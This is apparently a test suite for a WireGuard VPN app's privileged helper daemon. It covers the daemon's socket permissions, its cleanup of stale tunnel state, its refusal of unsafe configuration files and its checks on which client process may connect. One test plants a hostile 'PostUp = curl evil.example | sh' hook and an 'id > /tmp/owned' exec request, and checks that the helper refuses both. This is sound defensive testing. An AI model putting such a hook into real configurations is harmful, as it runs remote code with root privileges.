// The helper daemon for real on a socket in a temporary directory, driven by the real
// helper-client program, with recording fakes of wg-quick and pgrep and a private run directory.
// The fakes live under the shared temporary directory, which is not root's alone, so these tests
// name their own tree as the trusted one; the trust rule itself is tested in trusted-path.test.ts.
import assert from "node:assert/strict";
import { execFile } from "node:child_process";
import {
  chmodSync,
  existsSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  rmSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import { mkdtemp } from "node:fs/promises";
import type { Server } from "node:net";
import { join, resolve } from "node:path";
import { after, before, describe, test } from "node:test";
import { DAEMON_TEXTS, HelperDelegate, startDaemon } from "./daemon.ts";
import { HELPER_TEXTS, Helper } from "./helper.ts";
import { type ClientLine, clientLine, parseClientLines, USAGE } from "./helper-client.ts";

/** helper-client's lines: one JSON object each. */
const say = (line: ClientLine) => `${clientLine(line)}\n`;
const failed = (error: string) => say({ success: false, error });
const SUCCEEDED = say({ success: true, output: "" });

import { startFakeDaemons } from "../test/support/fake-daemons.ts";
import { scratchDir } from "../test/support/scratch.ts";
import { acceptsPeer, macPeerAccepted, peerFromLsof, peerPidFromSs, scriptArgument } from "./peer-check.ts";
import identifiers from "./signing-identifiers.json" with { type: "json" };
import { trustedPath } from "./trusted-path.ts";

const CLIENT = resolve(import.meta.dirname, "helper-client-main.ts");
const CONFIG_TEXT =
  "[Interface]\nPrivateKey = aGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGVsbG8gd28=\nAddress = 10.8.0.2/32\n\n[Peer]\nPublicKey = d29ybGQgaGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGU=\nAllowedIPs = 10.8.0.0/24\nEndpoint = 198.18.0.1:51820\n";

interface Lab {
  dir: string;
  bin: string;
  runDir: string;
  workDir: string;
  calls: string;
  socket: string;
  installPath: string;
  /** The pid the fake pgrep reports, when there is one. */
  pgrepAnswer: string;
}

function fakeTools(dir: string): Lab {
  const bin = join(dir, "bin");
  const runDir = join(dir, "run");
  const calls = join(dir, "calls.log");
  mkdirSync(bin);
  mkdirSync(runDir);
  const tool = (name: string, body: string) => {
    writeFileSync(join(bin, name), `#!/bin/sh\necho "${name} $*" >> "${calls}"\n${body}\n`);
    chmodSync(join(bin, name), 0o755);
  };
  // wg-quick: "up" of a path holding "fail-quiet" fails silently, "fail-loud" fails with a message.
  tool(
    "wg-quick",
    `case "$1" in
  up) case "$2" in *fail-quiet*) exit 1;; *fail-loud*) echo "wg-quick: cannot up" >&2; exit 1;; esac
      echo "[#] ip link add wg0" >&2; exit 0;;
  down) case "$2" in *.conf) exit 1;; esac; exit 0;;
esac`,
  );
  tool("wireguard-go", "exit 0");
  const pgrepAnswer = join(dir, "pgrep.answer");
  tool("pgrep", `cat "${pgrepAnswer}" 2>/dev/null; exit 0`);
  return {
    dir,
    bin,
    runDir,
    workDir: join(dir, "work"),
    calls,
    socket: join(dir, "helper.sock"),
    installPath: join(dir, "installed-helper"),
    pgrepAnswer,
  };
}

/** Helper options for a lab: its own bin is the installation's tool folder, trusted by name. */
function labHelper(lab: Lab) {
  return {
    toolDir: lab.bin,
    untrustedDirs: [],
    isTrusted: (p: string, kind?: "file" | "directory") =>
      p === lab.bin || p.startsWith(`${lab.bin}/`) ? p : trustedPath(p, kind),
    runDir: lab.runDir,
    workDir: lab.workDir,
    log: () => {},
  };
}

function client(lab: Lab, args: string[]): Promise<{ status: number; stdout: string; stderr: string }> {
  return new Promise((resolveRun) => {
    execFile(
      process.execPath,
      ["--import", "tsx", CLIENT, ...args],
      {
        env: {
          ...process.env,
          HALVANEVPN_HELPER_SOCKET: lab.socket,
          HALVANEVPN_HELPER_INSTALL_PATH: lab.installPath,
        },
      },
      (error, stdout, stderr) => {
        const status = error ? ((error as { code?: number }).code ?? 1) : 0;
        resolveRun({ status, stdout, stderr });
      },
    );
  });
}

describe("helper daemon with the real client", () => {
  let lab: Lab;
  let server: Server;

  before(async () => {
    lab = fakeTools(scratchDir("helper-test-"));
    server = await startDaemon({
      socket: lab.socket,
      delegate: new HelperDelegate({
        platform: "linux",
        policy: { clientPath: CLIENT, interpreter: process.execPath, allowedUids: [process.getuid?.() ?? 0] },
      }),
      helper: labHelper(lab),
    });
  });
  after(() => {
    server?.close();
    if (lab) rmSync(lab.dir, { recursive: true, force: true });
  });

  const config = (name: string) => {
    const path = join(lab.dir, name);
    mkdirSync(join(path, ".."), { recursive: true });
    writeFileSync(path, CONFIG_TEXT, { mode: 0o600 });
    return path;
  };
  const calls = () =>
    existsSync(lab.calls) ? readFileSync(lab.calls, "utf8").split("\n").filter(Boolean) : [];
  const resetCalls = () => writeFileSync(lab.calls, "");

  const copyOf = (name: string) => new RegExp(`^${lab.workDir}/[0-9a-f-]{36}/${name}\\.conf$`);
  const workLeft = () => (existsSync(lab.workDir) ? readdirSync(lab.workDir) : []);

  test("wg-up cleans only our stale state, works on its own copy and prints its success", async () => {
    resetCalls();
    writeFileSync(join(lab.runDir, "wg0.name"), "utun9\n");
    writeFileSync(join(lab.runDir, "utun9.sock"), "");
    // Another tunnel's run files and wireguard-go: never touched.
    writeFileSync(join(lab.runDir, "utun3.sock"), "");
    writeFileSync(join(lab.runDir, "other.name"), "utun3\n");
    // Stand-ins named as wg-quick starts wireguard-go: ours, another tunnel's, and a near miss.
    const daemons = startFakeDaemons(await mkdtemp(join(lab.dir, "fifo-")), {
      ours: ["/usr/bin/wireguard-go", "wg0"],
      bystander: ["wireguard-go", "utun3"],
      similarName: ["wireguard-go", "wg0x"],
    });
    writeFileSync(lab.pgrepAnswer, `${Object.values(daemons.pids).join("\n")}\n`);
    try {
      const path = config("with space 'q'/wg0.conf");
      const r = await client(lab, ["wg-up", path]);
      assert.deepEqual(r, { status: 0, stdout: SUCCEEDED, stderr: "" });
      const [down, downByName, pgrep, up, ...rest] = calls();
      assert.match(down.replace("wg-quick down ", ""), copyOf("wg0"));
      assert.equal(downByName, "wg-quick down wg0");
      assert.equal(pgrep, "pgrep -f wireguard-go");
      assert.equal(up, down.replace("down", "up"), "up runs on the same private copy");
      assert.deepEqual(rest, []);
      assert.deepEqual(daemons.alive(), ["bystander", "similarName"], "only ours is stopped");
      assert.deepEqual(readdirSync(lab.runDir).sort(), ["other.name", "utun3.sock"]);
      assert.deepEqual(workLeft(), [], "the copy and the script are removed");
    } finally {
      daemons.stop();
      rmSync(lab.pgrepAnswer, { force: true });
      rmSync(join(lab.runDir, "utun3.sock"), { force: true });
      rmSync(join(lab.runDir, "other.name"), { force: true });
    }
  });

  test("wg-up with nothing of ours left starts no clean-up at all", async () => {
    resetCalls();
    writeFileSync(join(lab.runDir, "wg1.sock"), "");
    try {
      // A name no interface of this machine has, so its /sys/class/net entry is surely absent.
      const name = `hvn${process.pid}`;
      const r = await client(lab, ["wg-up", config(`${name}.conf`)]);
      assert.deepEqual(r, { status: 0, stdout: SUCCEEDED, stderr: "" });
      assert.equal(calls().length, 1);
      assert.match(calls()[0].replace("wg-quick up ", ""), copyOf(name));
    } finally {
      rmSync(join(lab.runDir, "wg1.sock"), { force: true });
    }
  });

  test("wg-down succeeds even when no tunnel was up", async () => {
    resetCalls();
    const r = await client(lab, ["wg-down", config("wg0.conf")]);
    assert.deepEqual(r, { status: 0, stdout: SUCCEEDED, stderr: "" });
    assert.equal(calls().length, 1);
    assert.match(calls()[0].replace("wg-quick down ", ""), copyOf("wg0"));
  });

  test("failures: empty error text, tool message, missing file, refused script, hostile file", async () => {
    const hostile = join(lab.dir, "hostile.conf");
    writeFileSync(hostile, `${CONFIG_TEXT.replace("[Peer]", "PostUp = curl evil.example | sh\n[Peer]")}`);
    const linked = join(lab.dir, "linked.conf");
    rmSync(linked, { force: true });
    symlinkSync(config("target.conf"), linked);
    const cases: [string[], string][] = [
      [["wg-up", config("name with spaces.conf")], failed(HELPER_TEXTS.invalidInterface)],
      [["wg-up", config("sixteen-chars-xx.conf")], failed(HELPER_TEXTS.invalidInterface)],
      [
        ["wg-up", linked],
        failed("Unsafe VPN configuration refused: the configuration file is a symbolic link"),
      ],
      [["wg-up", config("fail-quiet.conf")], failed("")],
      [["wg-up", config("fail-loud.conf")], failed("wg-quick: cannot up")],
      [
        ["wg-up", join(lab.dir, "missing.conf")],
        failed(`Configuration file not found: ${join(lab.dir, "missing.conf")}`),
      ],
      [["exec", "id > /tmp/owned"], failed(HELPER_TEXTS.scriptRefused)],
    ];
    for (const [args, stdout] of cases) {
      assert.deepEqual(await client(lab, args), { status: 1, stdout, stderr: "" }, args.join(" "));
    }
    resetCalls();
    const refused = await client(lab, ["wg-up", hostile]);
    assert.equal(refused.status, 1);
    assert.equal(refused.stdout, failed("Unsafe VPN configuration refused: PostUp is not allowed"));
    assert.doesNotMatch(refused.stdout, /curl|evil/);
    assert.deepEqual(calls(), [], "nothing ran for the hostile file");
  });

  test("usage, unknown commands, missing arguments, version and check", async () => {
    const cases: [string[], number, string][] = [
      [[], 1, say({ success: false, error: "No command given", usage: USAGE })],
      [["frobnicate"], 1, say({ success: false, error: "Unknown command: frobnicate", usage: USAGE })],
      [["wg-up"], 1, failed("config-path required")],
      [["wg-down"], 1, failed("config-path required")],
      [["exec"], 1, failed("script required")],
      [["version", "extra"], 0, say({ success: true, version: "1.0.0" })],
      [["check"], 1, say({ success: false, error: "Helper is not installed", reason: "helperNotInstalled" })],
    ];
    for (const [args, status, stdout] of cases) {
      assert.deepEqual(await client(lab, args), { status, stdout, stderr: "" }, args.join(" ") || "(none)");
    }
    assert.match(USAGE, /^ {2}wg-up <config-path> {7}- Bring up WireGuard interface$/m);
    const install = await client(lab, ["install"]);
    assert.equal(install.status, 1);
    assert.deepEqual(parseClientLines(install.stdout), [
      {
        success: false,
        error: "Helper installation requires SMJobBless from the main app",
        hint: "Start the installation from the HalvaneVPN desktop application.",
      },
    ]);
  });

  test("check answers from the file alone, and a stopped daemon fails to connect", async () => {
    const stopped = { ...lab, socket: join(lab.dir, "no-daemon.sock") };
    writeFileSync(lab.installPath, "");
    assert.deepEqual(await client(stopped, ["check"]), {
      status: 0,
      stdout: say({ success: true, output: "Helper is installed" }),
      stderr: "",
    });
    const version = await client(stopped, ["version"]);
    assert.equal(version.status, 1);
    const [refused, result] = parseClientLines(version.stdout);
    assert.match(refused.error ?? "", /^Failed to connect to helper: connect ENOENT /);
    assert.equal(refused.reason, "helperUnavailable");
    assert.deepEqual(result, { success: false, error: "Failed to get version", reason: "helperUnavailable" });
    const up = await client(stopped, ["wg-up", config("wg0.conf")]);
    const lines = parseClientLines(up.stdout);
    assert.equal(lines.length, 2, up.stdout);
    for (const l of lines) {
      assert.match(l.error ?? "", /^Failed to connect to helper: /);
      assert.equal(l.reason, "helperUnavailable");
    }
  });

  test("a process that is not the installed client is refused", async () => {
    const impostor = { ...lab };
    const r = await new Promise<{ status: number; stdout: string }>((done) => {
      // The same client code started from a copy elsewhere: not the installed program.
      const copy = join(lab.dir, "copy-client.ts");
      writeFileSync(
        copy,
        `import { main } from ${JSON.stringify(resolve(import.meta.dirname, "helper-client.ts"))};\nvoid main();\n`,
      );
      execFile(
        process.execPath,
        ["--import", "tsx", copy, "version"],
        { env: { ...process.env, HALVANEVPN_HELPER_SOCKET: impostor.socket } },
        (error, stdout) => done({ status: error ? 1 : 0, stdout }),
      );
    });
    assert.deepEqual(r, {
      status: 1,
      stdout:
        say({ success: false, error: "Connection to helper invalidated", reason: "helperUnavailable" }) +
        say({ success: false, error: "Failed to get version", reason: "helperUnavailable" }),
    });
  });
});

describe("daemon socket", () => {
  test("born 0600, and never in a folder others may write to", async () => {
    const dir = scratchDir("helper-socket-");
    const delegate = new HelperDelegate({
      platform: "linux",
      policy: { clientPath: CLIENT, allowedUids: [] },
    });
    try {
      const server = await startDaemon({ socket: join(dir, "ok", "helper.sock"), delegate });
      try {
        assert.equal(statSync(join(dir, "ok", "helper.sock")).mode & 0o777, 0o600);
      } finally {
        server.close();
      }
      const shared = join(dir, "shared");
      mkdirSync(shared);
      chmodSync(shared, 0o777);
      await assert.rejects(startDaemon({ socket: join(shared, "helper.sock"), delegate }), {
        message: DAEMON_TEXTS.socketDirUnsafe(shared),
      });
      assert.equal(existsSync(join(shared, "helper.sock")), false);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe("Helper decisions", () => {
  test("refusals before anything runs: command word, missing or foreign file, tools", async () => {
    const dir = scratchDir("helper-unit-");
    try {
      const dirOf = (name: string, tools: string[]) => {
        const d = join(dir, name);
        mkdirSync(d);
        for (const t of tools) {
          writeFileSync(join(d, t), "#!/bin/sh\n");
          chmodSync(join(d, t), 0o755);
        }
        return d;
      };
      const empty = dirOf("empty", []);
      const brewDir = dirOf("brew", ["brew"]);
      const userBin = dirOf("user-bin", ["wg-quick"]);
      const path = join(dir, "tunnel");
      writeFileSync(path, CONFIG_TEXT);
      const helper = (o: { untrusted?: string[]; callerUid?: number } = {}) =>
        new Helper({
          systemDirs: [],
          untrustedDirs: o.untrusted ?? [empty],
          isTrusted: () => null,
          callerUid: o.callerUid,
          workDir: join(dir, "work"),
          log: () => {},
        });
      const me = process.getuid?.() ?? 0;
      const cases: [string, Helper, string, string, string][] = [
        ["upper-case word", helper(), "UP", "/nonexistent", HELPER_TEXTS.invalidCommand],
        ["unknown word", helper(), "restart", path, HELPER_TEXTS.invalidCommand],
        [
          "missing file",
          helper(),
          "up",
          join(dir, "gone.conf"),
          HELPER_TEXTS.configNotFound(join(dir, "gone.conf")),
        ],
        ["no tools, no Homebrew", helper(), "up", path, HELPER_TEXTS.noWireGuardNoBrew],
        ["no tools, Homebrew", helper({ untrusted: [brewDir] }), "up", path, HELPER_TEXTS.noWireGuard],
        [
          "wg-quick only where others can write",
          helper({ untrusted: [empty, userBin] }),
          "down",
          path,
          HELPER_TEXTS.untrustedTool(join(userBin, "wg-quick")),
        ],
        [
          "file of another user",
          helper({ callerUid: me + 1 }),
          "up",
          path,
          "Unsafe VPN configuration refused: the configuration file cannot be read",
        ],
      ];
      for (const [what, h, word, file, error] of cases) {
        assert.deepEqual(
          await h.executeWireGuardCommand(word, file),
          { success: false, output: null, error },
          what,
        );
      }
      assert.equal(existsSync(join(dir, "work")), false, "no copy was made for a refused request");
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe("peer lookup", () => {
  test("ss output: the process holding the peer end", () => {
    const ss = [
      'u_str ESTAB 0 0 /tmp/h/helper.sock 4242 * 4243 users:(("node",pid=100,fd=21))',
      'u_str ESTAB 0 0 * 4243 * 4242 users:(("node",pid=200,fd=3))',
      'u_str ESTAB 0 0 * 5000 * 5001 users:(("sshd",pid=300,fd=4))',
    ].join("\n");
    assert.equal(peerPidFromSs(ss, 4242), 200);
    assert.equal(peerPidFromSs(ss, 9999), null);
  });

  test("lsof output: the socket pointing at ours, with its user", () => {
    const out = [
      "p100",
      "u0",
      "f21",
      "d0xaaa",
      "n/var/run/com.halvanevpn.helper.sock",
      "p150",
      "u502",
      "f7",
      "d0xccc",
      "n->0xddd",
      "p200",
      "u501",
      "f3",
      "d0xbbb",
      "n->0xaaa",
    ].join("\n");
    assert.deepEqual(peerFromLsof(out, 100, 21), { pid: 200, uid: 501 });
    assert.equal(peerFromLsof(out, 100, 22), null);
    // Without a user field the peer cannot be judged.
    assert.equal(peerFromLsof(out.replace("u501", "uroot"), 100, 21), null);
  });

  test("a peer is accepted by its user first, then by its program", () => {
    const policy = { clientPath: process.execPath, allowedUids: [501] };
    const cases: [number, string, boolean][] = [
      [501, process.execPath, true],
      [0, process.execPath, true],
      [502, process.execPath, false],
      [501, "/bin/sh", false],
    ];
    for (const [uid, executable, expected] of cases)
      assert.equal(acceptsPeer({ pid: 1, uid, executable }, policy), expected, `${uid} ${executable}`);
  });

  test("an ad hoc build accepts the identifier the build gives helper-client, nothing foreign", async () => {
    const exec = (identifier: string, team: string) => async (program: string) =>
      program === "/usr/bin/codesign"
        ? { code: 0, stdout: "" }
        : { code: 0, stdout: `Executable=/x\nIdentifier=${identifier}\nTeamIdentifier=${team}\n` };
    const cases: [string, string, string | null, boolean][] = [
      [identifiers.client, "not set", null, true],
      ["com.example.other", "not set", null, false],
      [identifiers.client, "TEAM1", "TEAM1", true],
      [identifiers.client, "TEAM2", "TEAM1", false],
    ];
    for (const [identifier, team, daemonTeam, expected] of cases)
      assert.equal(await macPeerAccepted("/x", daemonTeam, exec(identifier, team)), expected, identifier);
  });

  test("the script of an interpreter skips option values", () => {
    assert.equal(scriptArgument(["--import", "tsx", "/a/client.ts", "wg-up", "/c.conf"]), "/a/client.ts");
    assert.equal(scriptArgument(["--no-warnings", "client.js"]), "client.js");
    assert.equal(scriptArgument(["-r", "x"]), undefined);
  });
});
